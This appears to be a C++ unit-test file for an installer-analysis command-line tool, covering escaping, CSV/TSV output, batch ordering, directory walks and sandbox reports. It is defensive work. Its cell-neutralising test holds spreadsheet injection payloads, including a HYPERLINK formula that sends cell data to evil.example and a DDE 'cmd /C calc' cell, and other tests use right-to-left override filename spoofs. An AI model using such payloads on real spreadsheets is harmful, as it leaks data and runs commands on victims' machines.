// The command line's text safety, table rows and batch order, without the binary.
#include <atomic>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <sstream>
#include <thread>

#include <dirent.h>
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <climits>
#include <cstring>

#include <gtest/gtest.h>

#include "cli/Batch.h"
#include "cli/Escape.h"
#include "cli/Output.h"
#include "cli/Paths.h"
#include "cli/SandboxFormat.h"
#include "cli/Targets.h"
#include "fakes/FakeFileSystem.h"

namespace tovalis::cli {
namespace {

TEST(EscapeLine, ControlsAndReorderingCharacters) {
    struct Case {
        std::string in;
        std::string out;
    };
    const Case cases[] = {
        {"plain text", "plain text"},
        {"", ""},
        {"line\nbreak", "line\\x0abreak"},
        {"\x1b[31mred", "\\x1b[31mred"},
        {"tab\there", "tab\\x09here"},
        {"del\x7f", "del\\x7f"},
        // C1 controls, U+0080 to U+009F.
        {"a\xc2\x80z", "a\\u{0080}z"},
        {"a\xc2\x9bz", "a\\u{009B}z"},
        {"a\xc2\x9fz", "a\\u{009F}z"},
        // Neighbours stay: U+00A0 (no-break space), U+00E9.
        {"a\xc2\xa0z", "a\xc2\xa0z"},
        {"caf\xc3\xa9", "caf\xc3\xa9"},
        // Embeddings and overrides U+202A-U+202E, isolates U+2066-U+2069.
        {"a\xe2\x80\xaaz", "a\\u{202A}z"},
        {"evil\xe2\x80\xaetxt.exe", "evil\\u{202E}txt.exe"},
        {"a\xe2\x81\xa6z", "a\\u{2066}z"},
        {"a\xe2\x81\xa9z", "a\\u{2069}z"},
        // Neighbours stay: U+2029, U+202F, U+2065, U+206A; the Cyrillic a of the labels.
        {"\xe2\x80\xa9\xe2\x80\xaf\xe2\x81\xa5\xe2\x81\xaa",
         "\xe2\x80\xa9\xe2\x80\xaf\xe2\x81\xa5\xe2\x81\xaa"},
        {"SFX-\xd0\xb0rchive", "SFX-\xd0\xb0rchive"},
        // Cut-off and invalid sequences are kept byte for byte.
        {"\xc2", "\xc2"},
        {"\xe2\x80", "\xe2\x80"},
        {"\xff\xfe", "\xff\xfe"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.in);
        EXPECT_EQ(EscapeLine(c.in), c.out);
    }
}

// A name is bytes: what is not valid UTF-8 is shown as \xNN, the rest as EscapeLine shows it.
TEST(EscapeName, InvalidBytesAndLineEscapes) {
    struct Case {
        std::string in;
        std::string out;
    };
    const Case cases[] = {
        {"plain.exe", "plain.exe"},
        {"", ""},
        {"bad\xff.exe", "bad\\xff.exe"},
        {"\xc3\xa9t\xc3\xa9.exe", "\xc3\xa9t\xc3\xa9.exe"},
        {"cut\xc3", "cut\\xc3"},
        {"\xc3(", "\\xc3("},
        {"\xed\xa0\x80", "\\xed\\xa0\\x80"},  // a UTF-16 surrogate written as UTF-8
        {"\xf0\x9f\x98\x80 ok", "\xf0\x9f\x98\x80 ok"},
        {"nl\n\xfe", "nl\\x0a\\xfe"},
        {"rtl\xe2\x80\xae\xff", "rtl\\u{202E}\\xff"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.in);
        EXPECT_EQ(EscapeName(c.in), c.out);
    }
}

// The sandbox's object: the batch forms give exitMeaning as {name, text} like run.exitMeaning,
// null for an absent Uninstall value, and cap both lists with the count left out; the earlier
// form keeps its string, its "" and every entry. Text caps the lists the same way.
TEST(SandboxFormat, BatchObjectAndCappedLists) {
    SandboxReport report;
    report.started = true;
    report.exited = true;
    report.exitCode = 3010;
    report.windowsWatched = true;
    for (std::size_t i = 0; i < kPrintedListCap + 5; ++i) {
        report.uninstallEntries.push_back({"HKLM\\Uninstall\\App" + std::to_string(i), "64-bit",
                                           "App", "", "", "", "uninst.exe", ""});
        report.newFolders.push_back(
            {"C:\\Program Files\\App" + std::to_string(i), 1, 2, std::nullopt});
    }
    const nlohmann::ordered_json batch = SandboxToJson(report, u"", SandboxForm::Batch);
    ASSERT_TRUE(batch["exitMeaning"].is_object()) << batch["exitMeaning"].dump();
    EXPECT_EQ(batch["exitMeaning"]["name"], "success-reboot-required");
    EXPECT_TRUE(batch["exitMeaning"]["text"].is_string());
    EXPECT_EQ(batch["uninstallEntries"].size(), kPrintedListCap);
    EXPECT_EQ(batch["uninstallEntriesLeftOut"], 5);
    EXPECT_EQ(batch["newFolders"].size(), kPrintedListCap);
    EXPECT_EQ(batch["newFoldersLeftOut"], 5);
    const auto& entry = batch["uninstallEntries"][0];
    EXPECT_EQ(entry["displayName"], "App");
    EXPECT_TRUE(entry["displayVersion"].is_null());
    EXPECT_TRUE(entry["quietUninstallString"].is_null());

    const nlohmann::ordered_json earlier = SandboxToJson(report, u"");
    EXPECT_TRUE(earlier["exitMeaning"].is_string());
    EXPECT_EQ(earlier["uninstallEntries"].size(), kPrintedListCap + 5);
    EXPECT_EQ(earlier["uninstallEntries"][0]["displayVersion"], "");
    EXPECT_FALSE(earlier.contains("uninstallEntriesLeftOut"));

    std::ostringstream text;
    WriteSandboxText(text, report);
    const std::string out = text.str();
    auto count = [&](const std::string& what) {
        std::size_t n = 0;
        for (std::size_t at = out.find(what); at != std::string::npos; at = out.find(what, at + 1))
            ++n;
        return n;
    };
    EXPECT_EQ(count("\nUninstall entry: "), kPrintedListCap);
    EXPECT_EQ(count("\nNew folder: "), kPrintedListCap);
    EXPECT_NE(out.find("\nUninstall entries left out: 5\n"), std::string::npos);
    EXPECT_NE(out.find("\nNew folders left out: 5\n"), std::string::npos);
}

TEST(TableRows, CsvAndTsvQuoting) {
    struct Case {
        std::vector<std::string> cells;
        std::string csv;
        std::string tsv;
    };
    const Case cases[] = {
        {{"a", "b"}, "a,b\r\n", "a\tb\n"},
        {{"", ""}, ",\r\n", "\t\n"},
        {{"x,y", "q\"t"}, "\"x,y\",\"q\"\"t\"\r\n", "x,y\tq\"t\n"},
        {{"two\nlines", "cr\r"}, "\"two\nlines\",\"cr\r\"\r\n", "two\\nlines\tcr\\r\n"},
        {{"tab\there", "back\\slash"}, "tab\there,back\\slash\r\n", "tab\\there\tback\\\\slash\n"},
    };
    for (const Case& c : cases) {
        std::ostringstream csv, tsv;
        WriteCsvRow(csv, c.cells);
        WriteTsvRow(tsv, c.cells);
        EXPECT_EQ(csv.str(), c.csv);
        EXPECT_EQ(tsv.str(), c.tsv);
    }
}

// Text cells that a spreadsheet would run get a leading quote in CSV and TSV, unless raw cells
// are asked for; numbers, booleans and JSON are never changed, nor the header.
TEST(TableRows, CellsThatCannotRun) {
    struct Case {
        std::string in;
        std::string out;
    };
    const Case cells[] = {
        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
         "'=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"},
        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"@SUM(1+1)", "'@SUM(1+1)"},
        {"\tTAB", "'\tTAB"},
        {"\rCR", "'\rCR"},
        {"", ""},
        {"plain", "plain"},
        {"a=b", "a=b"},
        {"'quoted", "'quoted"},
        {" =spaced", " =spaced"},
    };
    for (const Case& c : cells) {
        SCOPED_TRACE(c.in);
        EXPECT_EQ(InertCell(c.in), c.out);
    }
    const nlohmann::ordered_json object = {
        {"path", "=1+1"}, {"fileSize", -5}, {"dll", false}, {"key", "-q"}, {"installer", "@x"}};
    const std::vector<std::string> columns = {"path", "fileSize", "dll", "key", "installer"};
    struct Form {
        OutputFormat format;
        bool raw;
        std::string out;
    };
    const Form forms[] = {
        {OutputFormat::Csv, false, "path,fileSize,dll,key,installer\r\n'=1+1,-5,false,'-q,'@x\r\n"},
        {OutputFormat::Tsv, false,
         "path\tfileSize\tdll\tkey\tinstaller\n'=1+1\t-5\tfalse\t'-q\t'@x\n"},
        {OutputFormat::Csv, true, "path,fileSize,dll,key,installer\r\n=1+1,-5,false,-q,@x\r\n"},
        {OutputFormat::Tsv, true, "path\tfileSize\tdll\tkey\tinstaller\n=1+1\t-5\tfalse\t-q\t@x\n"},
    };
    for (const Form& form : forms) {
        SCOPED_TRACE(form.raw);
        std::ostringstream out;
        PrinterOptions options{columns, true};
        options.rawCells = form.raw;
        const auto printer = MakePrinter(form.format, out, options);
        printer->Begin();
        printer->Print(Outcome{}, object);
        printer->End();
        EXPECT_EQ(out.str(), form.out);
    }
}

TEST(Cells, ValuesByDottedKey) {
    const nlohmann::ordered_json object = {
        {"path", "a.exe"},
        {"fileSize", 12},
        {"dll", false},
        {"sha256", nullptr},
        {"msi", {{"productCode", "{ABC}"}}},
        {"installerStructure", nlohmann::ordered_json::array({{{"kind", "nsis"}}})},
    };
    EXPECT_EQ(CellOf(object, "path"), "a.exe");
    EXPECT_EQ(CellOf(object, "fileSize"), "12");
    EXPECT_EQ(CellOf(object, "dll"), "false");
    EXPECT_EQ(CellOf(object, "sha256"), "");
    EXPECT_EQ(CellOf(object, "missing"), "");
    EXPECT_EQ(CellOf(object, "msi.productCode"), "{ABC}");
    EXPECT_EQ(CellOf(object, "msi.missing"), "");
    EXPECT_EQ(CellOf(object, "path.deeper"), "");
    EXPECT_EQ(CellOf(object, "installerStructure"), R"([{"kind":"nsis"}])");
    EXPECT_TRUE(IsKnownField("msi.productCode"));
    EXPECT_TRUE(IsKnownField("sha256"));
    EXPECT_FALSE(IsKnownField("sha512"));
    EXPECT_FALSE(IsKnownField(""));
}

// The results come back in the targets' order whatever order the work ends in, and each target
// is worked on once.
TEST(RunBatch, OrderKeptWithSeveralJobs) {
    for (unsigned jobs : {1u, 2u, 4u, 16u}) {
        SCOPED_TRACE(jobs);
        std::vector<Target> targets;
        for (int i = 0; i < 12; ++i)
            targets.push_back({std::to_string(i), std::nullopt});
        std::atomic<int> calls{0};
        std::vector<std::string> seen;
        RunBatch(
            targets, jobs,
            [&](const Target& target) {
                ++calls;
                // Early targets take longest, so that later ones finish first.
                const int n = std::stoi(target.path);
                std::this_thread::sleep_for(std::chrono::milliseconds((12 - n) % 4));
                Outcome outcome;
                outcome.path = target.path;
                if (n == 5)
                    throw std::runtime_error("boom");
                return outcome;
            },
            [&](Outcome&& outcome) {
                seen.push_back(outcome.path);
                if (outcome.path == "5") {
                    ASSERT_TRUE(outcome.failure);
                    EXPECT_EQ(outcome.failure->message, "boom");
                }
            });
        EXPECT_EQ(calls.load(), 12);
        ASSERT_EQ(seen.size(), 12u);
        for (int i = 0; i < 12; ++i)
            EXPECT_EQ(seen[i], std::to_string(i));
    }
    std::size_t emitted = 0;
    RunBatch(
        {}, 2, [](const Target&) { return Outcome{}; }, [&](Outcome&&) { ++emitted; });
    EXPECT_EQ(emitted, 0u);
}

// Targets given while the batch runs: the outcomes in the order given, and the source held back
// so that no more than the window is between it and the emitted outcomes.
TEST(RunBatch, StreamedTargetsInABoundedWindow) {
    for (unsigned jobs : {1u, 3u}) {
        for (std::size_t window : {1u, 4u}) {
            SCOPED_TRACE(std::to_string(jobs) + " jobs, window " + std::to_string(window));
            constexpr int kCount = 200;
            std::atomic<std::size_t> given{0}, emitted{0}, widest{0};
            std::vector<std::string> seen;
            RunStreamedBatch(
                [&](const std::function<void(Target &&)>& give) {
                    for (int i = 0; i < kCount; ++i) {
                        give({std::to_string(i), std::nullopt});
                        const std::size_t ahead = ++given - emitted.load();
                        if (ahead > widest)
                            widest = ahead;
                    }
                },
                jobs, window,
                [](const Target& target) {
                    Outcome outcome;
                    outcome.path = target.path;
                    if (target.path == "7")
                        throw std::runtime_error("boom");
                    return outcome;
                },
                [&](Outcome&& outcome) {
                    seen.push_back(outcome.path);
                    ++emitted;
                    EXPECT_EQ(outcome.failure.has_value(), outcome.path == "7");
                });
            ASSERT_EQ(seen.size(), std::size_t{kCount});
            for (int i = 0; i < kCount; ++i)
                EXPECT_EQ(seen[i], std::to_string(i));
            // One more than the window: a target counted as given just before the one before it
            // is counted as emitted.
            EXPECT_LE(widest.load(), window + 1);
        }
    }
    std::size_t emitted = 0;
    RunStreamedBatch([](const std::function<void(Target &&)>&) {}, 2, 4,
                     [](const Target&) { return Outcome{}; }, [&](Outcome&&) { ++emitted; });
    EXPECT_EQ(emitted, 0u);
}

// A walk: names in byte order, sub-folders in place, links skipped unless followed, a link that
// leads nowhere reported where it is, a folder reached again not walked again.
TEST(WalkTargets, OrderLinksAndFailures) {
    namespace fs = std::filesystem;
    const fs::path dir = fs::temp_directory_path() / ("tovalis-walk-" + std::to_string(getpid()));
    fs::remove_all(dir);
    fs::create_directories(dir / "b" / "deep");
    for (const char* name : {"a.exe", "B.exe", "b/one", "b/deep/two", "c", "\xc3\xa9"})
        std::ofstream(dir / name) << "x";
    fs::create_symlink(dir / "a.exe", dir / "link");
    fs::create_symlink(dir / "missing", dir / "broken");
    fs::create_symlink(dir / "b", dir / "folder-link");
    const std::string d = dir.string() + "/";
    struct Case {
        bool follow;
        std::vector<std::string> paths;  // a leading '!' for a failure
    };
    const Case cases[] = {
        {false, {"B.exe", "a.exe", "b/deep/two", "b/one", "c", "\xc3\xa9"}},
        // The folder reached through the link was walked already.
        {true, {"B.exe", "a.exe", "b/deep/two", "b/one", "!broken", "c", "link", "\xc3\xa9"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.follow);
        std::vector<std::string> paths;
        std::vector<bool> walked;
        WalkTargets({d, d + "a.exe"}, {true, c.follow}, [&](Target&& target) {
            paths.push_back((target.failure ? "!" : "") + target.path);
            walked.push_back(target.walked);
        });
        std::vector<bool> walkedExpected(c.paths.size(), true);
        walkedExpected.push_back(false);  // the file argument
        EXPECT_EQ(walked, walkedExpected);
        std::vector<std::string> expected;
        for (const std::string& path : c.paths)
            expected.push_back(path[0] == '!' ? "!" + d + path.substr(1) : d + path);
        expected.push_back(d + "a.exe");  // a file argument after the folder
        EXPECT_EQ(paths, expected);
        EXPECT_EQ(CollectTargets({d}, {true, c.follow}).size(), c.paths.size());
    }
    fs::remove_all(dir);
}

// Removes a tree from its descriptors (it may be too deep for a path).
void RemoveTree(int at, const char* name) {
    const int fd = ::openat(at, name, O_RDONLY | O_DIRECTORY | O_NOFOLLOW);
    if (fd >= 0) {
        DIR* dir = ::fdopendir(fd);
        std::vector<std::string> names;
        while (const dirent* entry = ::readdir(dir)) {
            if (std::string_view(entry->d_name) != "." && std::string_view(entry->d_name) != "..")
                names.emplace_back(entry->d_name);
        }
        for (const std::string& one : names) {
            if (::unlinkat(::dirfd(dir), one.c_str(), 0) != 0)
                RemoveTree(::dirfd(dir), one.c_str());
        }
        ::closedir(dir);
    }
    ::unlinkat(at, name, AT_REMOVEDIR);
}

// Makes `depth` nested folders named `name` below `at` and returns the deepest, open.
int MakeChain(int at, const std::string& name, std::size_t depth) {
    int fd = ::dup(at);
    for (std::size_t i = 0; i < depth; ++i) {
        ::mkdirat(fd, name.c_str(), 0700);
        const int next = ::openat(fd, name.c_str(), O_RDONLY | O_DIRECTORY);
        ::close(fd);
        fd = next;
    }
    return fd;
}

// Deep trees and long paths lose nothing: files below 64 folders and past PATH_MAX are given,
// in order, a long one with its open folder, which the target's file system opens; a folder
// past the depth bound, and what is named like a program but is no regular file, are failures.
TEST(WalkTargets, DeepTreesLongPathsAndTheDepthBound) {
    namespace fs = std::filesystem;
    const fs::path dir = fs::temp_directory_path() / ("tovalis-deep-" + std::to_string(getpid()));
    fs::remove_all(dir);
    fs::create_directories(dir);
    const int top = ::open(dir.c_str(), O_RDONLY | O_DIRECTORY);
    ASSERT_GE(top, 0);
    auto touch = [](int at, const char* name, const char* text) {
        const int fd = ::openat(at, name, O_WRONLY | O_CREAT | O_TRUNC, 0600);
        ASSERT_GE(fd, 0);
        ASSERT_EQ(::write(fd, text, std::strlen(text)), static_cast<ssize_t>(std::strlen(text)));
        ::close(fd);
    };
    // a/x/x/.../x (70 deep) with a file at 3 and 70; l/LLL.../LLL (25 x 200 bytes) with one.
    ::mkdirat(top, "a", 0700);
    const int a = ::openat(top, "a", O_RDONLY | O_DIRECTORY);
    const int three = MakeChain(a, "x", 3);
    touch(three, "three.exe", "MZ");
    const int seventy = MakeChain(three, "x", 67);
    touch(seventy, "seventy.exe", "MZ");
    ::mkdirat(top, "l", 0700);
    const int l = ::openat(top, "l", O_RDONLY | O_DIRECTORY);
    const std::string longName(200, 'L');
    const int deepLong = MakeChain(l, longName, 25);
    touch(deepLong, "long.exe", "MZ long");
    ASSERT_EQ(::mkfifoat(top, "pipe.exe", 0600), 0);
    ASSERT_EQ(::mkfifoat(top, "pipe.txt", 0600), 0);
    for (int fd : {a, three, seventy, l, deepLong})
        ::close(fd);

    const std::string d = dir.string() + "/";
    std::string x;
    for (int i = 0; i < 3; ++i)
        x += "x/";
    std::string longPath;
    for (int i = 0; i < 25; ++i)
        longPath += longName + "/";
    std::vector<std::string> paths;
    std::vector<Target> kept;
    WalkTargets({d}, {true, false}, [&](Target&& target) {
        paths.push_back((target.failure ? "!" + target.failure->code + " " : "") + target.path);
        kept.push_back(std::move(target));
    });
    std::string seventyPath = x;
    for (int i = 3; i < 70; ++i)
        seventyPath += "x/";
    const std::vector<std::string> expected = {
        d + "a/" + x + "three.exe", d + "a/" + seventyPath + "seventy.exe",
        d + "l/" + longPath + "long.exe", "!not-regular " + d + "pipe.exe"};
    EXPECT_EQ(paths, expected);
    ASSERT_EQ(kept.size(), 4u);
    EXPECT_FALSE(kept[0].folder) << "a short path is opened as it is";
    ASSERT_TRUE(kept[2].folder);
    EXPECT_GT(kept[2].path.size(), std::size_t{PATH_MAX});
    EXPECT_EQ(kept[2].name, "long.exe");
    TargetFileSystem files(kept[2]);
    EXPECT_EQ(files.Stat(kept[2].path).kind, EntryKind::Regular);
    EXPECT_EQ(files.Stat(kept[2].path).size, 7);
    EXPECT_EQ(SniffFile(files, kept[2].path).kind, FileKind::Truncated);
    EXPECT_EQ(RealFileSystem().Stat(kept[2].path).error, ENAMETOOLONG) << "why it is needed";
    kept.clear();
    RemoveTree(top, "a");
    RemoveTree(top, "l");

    // The depth bound: the folder past it is a failure, what is above it is walked.
    const int bound = MakeChain(top, "d", kMaxWalkDepth + 2);
    ::close(bound);
    const int last = MakeChain(top, "d", kMaxWalkDepth);
    touch(last, "last.exe", "MZ");
    ::close(last);
    std::vector<std::string> deep;
    WalkTargets({d}, {true, false}, [&](Target&& target) {
        deep.push_back((target.failure ? "!" + target.failure->code : std::string("ok")) + " " +
                       std::to_string(target.path.size()));
    });
    const std::size_t base = d.size();
    // "d" (the folder past the bound) before "last.exe" in the deepest folder walked.
    EXPECT_EQ(deep, (std::vector<std::string>{
                        "!too-deep " + std::to_string(base + 2 * (kMaxWalkDepth + 1) - 1),
                        "ok " + std::to_string(base + 2 * kMaxWalkDepth + 8),
                        "!not-regular " + std::to_string(base + 8)}));
    RemoveTree(top, "d");
    ::close(top);
    fs::remove_all(dir);
}

// What a file is by its first bytes, and why it cannot be looked at; the faults come from the
// fake file system (a root user reads every file, so a real unreadable file cannot be made).
TEST(SniffFile, KindsAndFailures) {
    test::FakeFileSystem files;
    const std::string ole("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1 rest of a package", 26);
    files.Add("/ok/package.exe", ole);
    files.Add("/ok/text.exe", "just text");
    files.Add("/ok/empty.dll", std::vector<std::byte>{});
    files.Add("/ok/mz.exe", "MZ and nothing more");
    files.Add("/bad/locked.exe", "MZ").openError = EACCES;
    files.Add("/bad/long.exe", "MZ").openError = ENAMETOOLONG;
    files.Add("/bad/io.exe", "MZ").openError = EIO;
    files.Add("/bad/folder", std::vector<std::byte>{}).kind = EntryKind::Directory;
    files.Add("/bad/fifo", std::vector<std::byte>{}).kind = EntryKind::Other;
    struct Case {
        std::string path;
        FileKind kind;
        const char* failure;  // the failure's code; nullptr: none
    };
    const Case cases[] = {
        {"/ok/package.exe", FileKind::Msi, nullptr},
        {"/ok/text.exe", FileKind::Other, nullptr},
        {"/ok/empty.dll", FileKind::Empty, nullptr},
        {"/ok/mz.exe", FileKind::Truncated, nullptr},
        {"/bad/locked.exe", FileKind::Unreadable, "permission-denied"},
        {"/bad/long.exe", FileKind::Unreadable, "name-too-long"},
        {"/bad/io.exe", FileKind::Unreadable, "read-error"},
        {"/bad/missing.exe", FileKind::Unreadable, "not-found"},
        {"/bad/folder", FileKind::Unreadable, "is-directory"},
        {"/bad/fifo", FileKind::Unreadable, "not-regular"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.path);
        const Sniffed sniffed = SniffFile(files, c.path);
        EXPECT_EQ(sniffed.kind, c.kind);
        if (c.failure) {
            ASSERT_TRUE(sniffed.failure);
            EXPECT_EQ(sniffed.failure->code, c.failure);
            EXPECT_FALSE(sniffed.failure->message.empty());
        } else {
            EXPECT_FALSE(sniffed.failure) << sniffed.failure->code;
        }
    }
    // The examination goes on from the sniff's open: the file is opened once.
    {
        test::FakeFileSystem one;
        one.Add("/ok/package.exe", ole);
        Sniffed sniffed = SniffFile(one, "/ok/package.exe");
        ASSERT_TRUE(sniffed.exam);
        EXPECT_EQ(sniffed.exam->Kind(), FileKind::Msi);
        EXPECT_EQ(sniffed.exam->Path(), u"/ok/package.exe");
        EXPECT_EQ(sniffed.exam->Size(), static_cast<std::int64_t>(ole.size()));
        sniffed.exam->Trust();
        EXPECT_EQ(one.opens, 1);
    }
    // The earlier form refuses an unreadable file before anything is examined.
    EXPECT_EQ(CheckPath(files, "/bad/locked.exe"), std::strerror(EACCES));
    EXPECT_EQ(CheckPath(files, "/ok/text.exe"), "");
}

TEST(SniffFile, TypeNames) {
    EXPECT_EQ(FileTypeName(FileKind::Pe32), "pe32");
    EXPECT_EQ(FileTypeName(FileKind::Pe32Plus), "pe32+");
    EXPECT_EQ(FileTypeName(FileKind::Msi), "msi");
    EXPECT_EQ(FileTypeName(FileKind::Other), "other");
    EXPECT_EQ(FileTypeName(FileKind::Empty), "empty");
    EXPECT_EQ(FileTypeName(FileKind::Truncated), "truncated");
    EXPECT_EQ(FileTypeName(FileKind::Unreadable), std::nullopt);
}

// The sandbox's new facts in the batch object: silent null with its reason for a program that
// did not run, a link the run made, what a bound cut short; and the text lines for them.
TEST(SandboxFormat, SilenceUnknownLinksAndIncompleteParts) {
    SandboxReport report;
    report.windowsWatched = true;
    report.silentUnknown = "the program did not run";
    nlohmann::ordered_json batch = SandboxToJson(report, u"", SandboxForm::Batch);
    EXPECT_TRUE(batch["silent"].is_null());
    EXPECT_EQ(batch["silentUnknown"], "the program did not run");
    EXPECT_TRUE(SandboxToJson(report, u"")["silent"].is_null());

    report.started = true;
    report.silentUnknown.clear();
    report.newFolders.push_back({"C:\\ProgramData", 0, 0, std::string("/")});
    report.newFolders.push_back({"C:\\Program Files\\App", 2, 10, std::nullopt});
    report.incomplete.push_back({"newFolders", "the walk stopped after 50 entries"});
    batch = SandboxToJson(report, u"", SandboxForm::Batch);
    EXPECT_EQ(batch["silent"], true);
    EXPECT_TRUE(batch["silentUnknown"].is_null());
    EXPECT_EQ(batch["newFolders"][0]["link"], "/");
    EXPECT_TRUE(batch["newFolders"][1]["link"].is_null());
    ASSERT_EQ(batch["incomplete"].size(), 1u);
    EXPECT_EQ(batch["incomplete"][0]["part"], "newFolders");
    const nlohmann::ordered_json earlier = SandboxToJson(report, u"");
    EXPECT_FALSE(earlier.contains("incomplete"));
    EXPECT_FALSE(earlier["newFolders"][0].contains("link"));

    std::ostringstream text;
    WriteSandboxText(text, report);
    EXPECT_NE(text.str().find("\nNew link: C:\\ProgramData -> / (not followed)\n"),
              std::string::npos)
        << text.str();
    EXPECT_NE(text.str().find("\nIncomplete: newFolders: the walk stopped after 50 entries\n"),
              std::string::npos);
}

// The footprint and the uninstall: in the batch object under footprint and uninstall (its
// leftovers inside), never in the earlier form; in text as lines whose names from the installer
// are escaped.
TEST(SandboxFormat, FootprintAndUninstall) {
    SandboxReport report;
    report.started = true;
    report.exited = true;
    report.windowsWatched = true;
    FootprintFile program;
    program.path = "C:\\Program Files\\Box\\box.exe";
    program.size = 7;
    program.sha256 = "ab";
    program.machine = "x64";
    report.footprint.files.push_back(program);
    report.footprint.shortcuts.push_back(
        {"C:\\users\\Public\\Desktop\\Box.lnk", "desktop", "C:\\Box\\box.exe", "--go", "", ""});
    report.footprint.urlProtocols.push_back({"HKLM\\Software\\Classes\\box", "box", ""});
    report.footprint.registryKeys.push_back("HKLM\\Software\\Box\u202Etxt.exe");
    UninstallReport un;
    un.entryKey = "HKLM\\...\\Uninstall\\Box";
    un.command = "\"C:\\Box\\uninstall.exe\" /S";
    un.why = "the entry's UninstallString with NSIS's silent switch /S";
    un.started = true;
    un.exited = true;
    un.exitCode = 2;
    un.windowsWatched = true;
    un.silent = false;
    un.windowTitles = {"Box Uninstall"};
    un.leftovers.files = {"C:\\Box\\forgotten.txt"};
    un.leftovers.registryKeys = {"HKLM\\Software\\Box"};
    report.uninstall = un;

    const nlohmann::ordered_json batch = SandboxToJson(report, u"NSIS", SandboxForm::Batch);
    EXPECT_EQ(batch["footprint"]["files"][0]["machine"], "x64");
    EXPECT_TRUE(batch["footprint"]["files"][0]["version"].is_null());
    EXPECT_EQ(batch["footprint"]["shortcuts"][0]["arguments"], "--go");
    EXPECT_EQ(batch["footprint"]["urlProtocols"][0]["scheme"], "box");
    EXPECT_EQ(batch["footprint"]["filesLeftOut"], 0);
    const auto& uninstall = batch["uninstall"];
    EXPECT_EQ(uninstall["command"], un.command);
    EXPECT_EQ(uninstall["exitCode"], 2);
    EXPECT_EQ(uninstall["exitMeaning"]["name"], "aborted");
    EXPECT_EQ(uninstall["silent"], false);
    EXPECT_EQ(uninstall["windows"][0], "Box Uninstall");
    EXPECT_EQ(uninstall["entryGone"], false);
    EXPECT_EQ(uninstall["leftovers"]["files"][0], "C:\\Box\\forgotten.txt");
    EXPECT_EQ(uninstall["leftovers"]["registryKeys"][0], "HKLM\\Software\\Box");
    const nlohmann::ordered_json earlier = SandboxToJson(report, u"NSIS");
    EXPECT_FALSE(earlier.contains("footprint"));
    EXPECT_FALSE(earlier.contains("uninstall"));
    // Not asked for: null, not missing.
    report.uninstall.reset();
    EXPECT_TRUE(SandboxToJson(report, u"", SandboxForm::Batch)["uninstall"].is_null());
    report.uninstall = un;

    std::ostringstream text;
    WriteSandboxText(text, report, u"NSIS");
    for (const char* line :
         {"\nFile: C:\\Program Files\\Box\\box.exe (new, 7 bytes, x64, sha256 ab)\n",
          "\nShortcut: C:\\users\\Public\\Desktop\\Box.lnk (desktop) -> C:\\Box\\box.exe --go\n",
          "\nURL protocol: box:\n", "\nRegistry key: HKLM\\Software\\Box\\u{202E}txt.exe\n",
          "\nUninstall command: \"C:\\Box\\uninstall.exe\" /S\n",
          "\nUninstall silent: no\nUninstall window: Box Uninstall\n",
          "\nUninstall entry gone: no\n", "\nLeftover file: C:\\Box\\forgotten.txt\n",
          "\nLeftover registry key: HKLM\\Software\\Box\n"})
        EXPECT_NE(text.str().find(line), std::string::npos) << line << "\n" << text.str();
    report.uninstall->leftovers = {};
    report.uninstall->notRun.clear();
    std::ostringstream clean;
    WriteSandboxText(clean, report, u"NSIS");
    EXPECT_NE(clean.str().find("\nLeftovers: none\n"), std::string::npos);
    report.uninstall = UninstallReport{};
    report.uninstall->notRun = "the install registered no Uninstall entry";
    std::ostringstream none;
    WriteSandboxText(none, report, u"NSIS");
    EXPECT_NE(none.str().find("\nUninstall: not run: the install registered no Uninstall entry\n"),
              std::string::npos);
    EXPECT_TRUE(SandboxToJson(report, u"", SandboxForm::Batch)["uninstall"]["leftovers"].is_null());
}

TEST(SandboxFormat, ParseSizeTakesBytesAndUnits) {
    struct Case {
        const char* text;
        std::optional<std::uint64_t> size;
    };
    const Case cases[] = {
        {"1048576", 1048576u},
        {"500M", 500ull << 20},
        {"2G", 2ull << 30},
        {"2g", 2ull << 30},
        {"4GiB", 4ull << 30},
        {"10K", 10240u},
        {"1T", 1ull << 40},
        {"7B", 7u},
        {"", std::nullopt},
        {"0", std::nullopt},
        {"M", std::nullopt},
        {"2X", std::nullopt},
        {"-1G", std::nullopt},
        {"1.5G", std::nullopt},
        {"99999999999999999999", std::nullopt},
        {"20000000T", std::nullopt},
    };
    for (const Case& c : cases)
        EXPECT_EQ(ParseSize(c.text), c.size) << c.text;
}

}  // namespace
}  // namespace tovalis::cli
